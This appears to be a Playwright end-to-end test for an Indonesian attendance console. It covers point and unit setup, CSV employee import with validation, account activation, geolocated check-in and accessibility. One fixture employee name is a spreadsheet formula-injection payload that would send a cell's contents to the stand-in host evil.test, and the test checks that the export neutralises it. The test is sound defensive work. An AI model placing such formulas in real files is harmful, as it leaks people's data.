import { readFileSync } from 'node:fs';
import { test as base, expect, type Browser, type Page } from '@playwright/test';

import { nipText } from '../server/lib/csv';
import { expectAccessible, expectTabReachesEveryControl } from './a11y';
import { DEMO, signIn } from './fixtures';
import { startServer, TODAY, type RunningServer } from './harness';

// The agency's console against a real server whose day status comes from the units' hours
// (no forced work pattern): the admin sets a point and a unit, imports employees (the
// preview catches the bad rows and writes nothing), one of them activates and takes
// attendance in the app at the unit's point, and their deactivation ends the app session.

const UNIT_POINT = { latitude: -6.2088, longitude: 106.8456 };
const NEAR_UNIT_POINT = { latitude: -6.2089, longitude: 106.8456 };
const HEADER =
  'nip,nip_baru,nama_lengkap,email,no_hp,gol_akhir,ket_gol_akhir,jabatan,nama_opd,nama_unit_kerja,nama_unor,nip_atasan,kata_sandi';
const FIRST_PASSWORD = 'sandi-awal-pertama';
const FORMULA_NAME = '=HYPERLINK("http://evil.test/?"&D2,"klik")';
const nipOf = (n: number) => `19950101202001${String(n).padStart(4, '0')}`;

function employeesCsv(bad: boolean): string {
  const lines = [HEADER];
  for (let n = 1; n <= 200; n += 1) {
    const nip = bad && n === 50 ? '12345' : nipOf(n);
    const email = bad && n === 100 ? 'bukan-email' : `pegawai${n}@dinas.go.id`;
    const unit = bad && n === 150 ? 'Bidang Tak Ada' : 'Bidang Pelayanan';
    const superior = n === 1 ? '' : nipOf(1);
    const password = n === 1 ? FIRST_PASSWORD : '';
    // A name that a spreadsheet program would run as a formula.
    const name = n === 200 ? `"${FORMULA_NAME.replace(/"/g, '""')}"` : `Pegawai Dinas ${n}`;
    lines.push(
      `${nip},,${name},${email},,III/b,Penata Muda Tk. I,Analis,Dinas Uji,${unit},,${superior},${password}`,
    );
  }
  return `${lines.join('\n')}\n`;
}

const test = base.extend<{ server: RunningServer }>({
  server: async ({}, use) => {
    const server = await startServer(Number(process.env.KORVANO_E2E_PORT), {
      KORVANO_POLA_KERJA: '',
    });
    await use(server);
    await server.stop();
  },
});

async function openConsole(browser: Browser, server: RunningServer, width = 1440, height = 900) {
  const context = await browser.newContext({ viewport: { width, height }, locale: 'id-ID' });
  const page = await context.newPage();
  await page.goto(`${server.origin}/console/`);
  await page.getByLabel('Email').fill('admin@korvano.test');
  await page.getByLabel('Kata sandi').fill(DEMO.password);
  await page.getByRole('button', { name: 'Masuk' }).click();
  // The day is the console's first screen.
  await expect(page.getByRole('heading', { name: 'Hari ini', exact: true })).toBeVisible();
  await page.getByRole('link', { name: 'Pegawai', exact: true }).click();
  await expect(page.getByRole('heading', { name: 'Pegawai', exact: true })).toBeVisible();
  return page;
}

async function chooseFile(page: Page, name: string, text: string) {
  await page
    .locator('input[type=file]')
    .setInputFiles({ name, mimeType: 'text/csv', buffer: Buffer.from(text) });
}

async function pick(page: Page, label: string, option: string) {
  await page.getByRole('button', { name: new RegExp(label) }).click();
  await page.getByRole('option', { name: option }).click();
}

test('the admin enrols the agency and an imported employee takes attendance at the unit point', async ({
  browser,
  page,
  context,
  server,
}) => {
  test.setTimeout(180_000);
  const admin = await openConsole(browser, server);

  await admin.getByRole('link', { name: 'Unit & Titik Absen' }).click();
  await admin.getByRole('button', { name: 'Tambah titik' }).click();
  let dialog = admin.getByRole('dialog');
  await dialog.getByLabel('Nama titik').fill('Kantor Dinas Uji');
  await dialog
    .getByLabel('Tempel koordinat (lintang, bujur)')
    .fill(`${UNIT_POINT.latitude}, ${UNIT_POINT.longitude}`);
  await expect(dialog.getByLabel('Lintang', { exact: true })).toHaveValue(
    String(UNIT_POINT.latitude),
  );
  await expect(dialog.getByText(/Jarak ke titik lain: Kantor .* km/)).toBeVisible();
  await dialog.getByRole('button', { name: 'Simpan' }).click();
  await expect(admin.getByRole('cell', { name: 'Kantor Dinas Uji', exact: true })).toBeVisible();

  await admin.getByRole('button', { name: 'Tambah unit' }).click();
  dialog = admin.getByRole('dialog');
  await dialog.getByLabel('SKPD').fill('Dinas Uji');
  await dialog.getByLabel('Unit kerja', { exact: true }).fill('Bidang Pelayanan');
  await pick(admin, 'Titik absen', 'Kantor Dinas Uji');
  await dialog.getByLabel('Jam masuk').fill('17:00');
  await dialog.getByRole('button', { name: 'Simpan' }).click();
  await expect(dialog.getByText('Jam pulang harus setelah jam masuk.')).toBeVisible();
  await dialog.getByLabel('Jam masuk').fill('07:00');
  await dialog.getByRole('button', { name: 'Simpan' }).click();
  await expect(admin.getByRole('cell', { name: 'Bidang Pelayanan Dinas Uji' })).toBeVisible();

  await admin.getByRole('link', { name: 'Impor Pegawai' }).click();
  await chooseFile(admin, 'pegawai.csv', employeesCsv(true));
  await expect(
    admin.getByText('197 baru, 0 berubah, 0 tidak berubah, 3 salah.', { exact: false }),
  ).toBeVisible();
  const wrong = admin.getByRole('table', { name: 'Baris yang salah' });
  await expect(wrong.getByRole('row')).toHaveCount(4);
  await expect(wrong).toContainText('NIP harus 18 angka.');
  await expect(wrong).toContainText('Format email tidak valid.');
  await expect(wrong).toContainText('Unit kerja tidak dikenal di SKPD ini.');
  await expect(admin.getByRole('button', { name: /^Simpan/ })).toHaveCount(0);

  await admin.getByRole('link', { name: 'Pegawai', exact: true }).click();
  await admin.getByLabel('Cari NIP, nama atau email').fill('1995010120200');
  await expect(admin.getByText('Tidak ada pegawai.')).toBeVisible();

  await admin.getByRole('link', { name: 'Impor Pegawai' }).click();
  await chooseFile(admin, 'pegawai.csv', employeesCsv(false));
  await expect(
    admin.getByText('200 baru, 0 berubah, 0 tidak berubah, 0 salah.', { exact: false }),
  ).toBeVisible();
  await admin.getByRole('button', { name: 'Simpan 200 pegawai' }).click();
  await expect(admin.getByText('Impor selesai: 200 pegawai ditambahkan, 0 diubah.')).toBeVisible();
  // The first passwords' file: UTF-8 with its mark, the formula made harmless.
  const [download] = await Promise.all([
    admin.waitForEvent('download'),
    admin.getByRole('button', { name: 'Unduh kata sandi awal' }).click(),
  ]);
  const passwords = readFileSync(await download.path(), 'utf8');
  // By default separated by ";" (Excel with Indonesian settings), each NIP in the groups
  // that keep it text.
  expect(passwords.startsWith('\uFEFFnip;nama_lengkap;email;kata_sandi\r\n')).toBe(true);
  expect(passwords.split('\r\n').filter((l) => l !== '')).toHaveLength(200);
  expect(passwords).toContain(
    `${nipText(nipOf(200))};"'=HYPERLINK(""http://evil.test/?""&D2,""klik"")";`,
  );

  // The employee, in the app: activation, sign-in, attendance at the unit's point.
  await context.setGeolocation(NEAR_UNIT_POINT);
  await page.clock.install({ time: new Date(`${TODAY}T08:00:00+07:00`) });
  await page.goto(server.origin);
  await signIn(page, nipOf(1), FIRST_PASSWORD);
  await expect(page.getByText('Akun anda belum diaktivasi!', { exact: false })).toBeVisible();
  await page.getByRole('button', { name: 'KIRIM LINK AKTIVASI' }).click();
  await page.getByRole('alertdialog').getByRole('button', { name: 'OK' }).click();
  const sent = page.getByRole('alertdialog');
  await expect(sent).toContainText('Success');
  await sent.getByRole('button', { name: 'OK' }).click();
  const outbox = await (await fetch(`${server.origin}/dev/outbox`)).json();
  const link: string = outbox.data[outbox.data.length - 1].link;
  expect(await (await fetch(link)).text()).toContain('Akun berhasil diaktivasi');
  await page.getByRole('button', { name: 'HALAMAN LOGIN' }).click();
  await signIn(page, nipOf(1), FIRST_PASSWORD);
  await expect(page.getByRole('button', { name: 'Beranda' })).toBeVisible();
  await page.getByRole('button', { name: 'Absen', exact: true }).click();
  await expect(page.getByText('Kantor Dinas Uji', { exact: false })).toBeVisible();
  await page.getByRole('button', { name: 'Ambil Absen' }).click();
  const done = page.getByRole('alertdialog');
  await expect(done).toContainText('Absen masuk berhasil');
  await done.getByRole('button', { name: 'OK' }).click();

  // The admin deactivates them: their app session ends.
  await admin.getByRole('link', { name: 'Pegawai', exact: true }).click();
  await admin.getByLabel('Cari NIP, nama atau email').fill(nipOf(1));
  await admin.getByRole('button', { name: 'Ubah Pegawai Dinas 1' }).click();
  await admin.getByRole('dialog').getByRole('button', { name: 'Nonaktifkan' }).click();
  await admin
    .getByRole('alertdialog', { name: 'Nonaktifkan pegawai?' })
    .getByRole('button', { name: 'Nonaktifkan' })
    .click();
  await expect(admin.getByText('Pegawai Dinas 1 dinonaktifkan.')).toBeVisible();
  await page.reload();
  await expect(page.getByRole('button', { name: 'MASUK' })).toBeVisible();
});

for (const [width, height] of [
  [1440, 900],
  [768, 1024],
] as const) {
  test(`every console screen passes the accessibility engine and the Tab check at ${width}×${height}`, async ({
    browser,
    server,
  }) => {
    const admin = await openConsole(browser, server, width, height);
    for (const screen of [
      'Hari ini',
      'Bulan',
      'Rekap TPP',
      'Pengajuan',
      'Tanda Absensi',
      'Pegawai',
      'Impor Pegawai',
      'Unit & Titik Absen',
      'Hari Libur',
      'Log Audit',
      'Akun Konsol',
    ]) {
      await admin.getByRole('link', { name: screen, exact: true }).click();
      const heading = admin.getByRole('heading', { level: 1, name: screen });
      await expect(heading).toBeVisible();
      // The page starts right under the menu's links (or beside them), with no blank space
      // between.
      const linksBottom = await admin
        .getByRole('navigation', { name: 'Menu konsol' })
        .getByRole('list')
        .evaluate((list) => list.getBoundingClientRect().bottom);
      const headingTop = await heading.evaluate((h) => h.getBoundingClientRect().top);
      expect(headingTop - linksBottom, `${screen} at ${width}×${height}`).toBeLessThan(120);
      await expectAccessible(admin, `the console's ${screen} at ${width}×${height}`);
      await expectTabReachesEveryControl(admin, `the console's ${screen}`);
    }
    await admin.getByRole('link', { name: 'Pegawai', exact: true }).click();
    await admin.getByRole('button', { name: 'Tambah pegawai' }).click();
    await expect(admin.getByRole('dialog', { name: 'Tambah pegawai' })).toBeVisible();
    await expectAccessible(admin, 'the employee dialog');
    await admin.keyboard.press('Escape');
    await expect(admin.getByRole('dialog')).toHaveCount(0);
    await admin.context().close();
    const login = await (await browser.newContext({ viewport: { width, height } })).newPage();
    await login.goto(`${server.origin}/console/`);
    await expect(login.getByRole('button', { name: 'Masuk' })).toBeVisible();
    await expectAccessible(login, 'the console sign-in');
  });
}
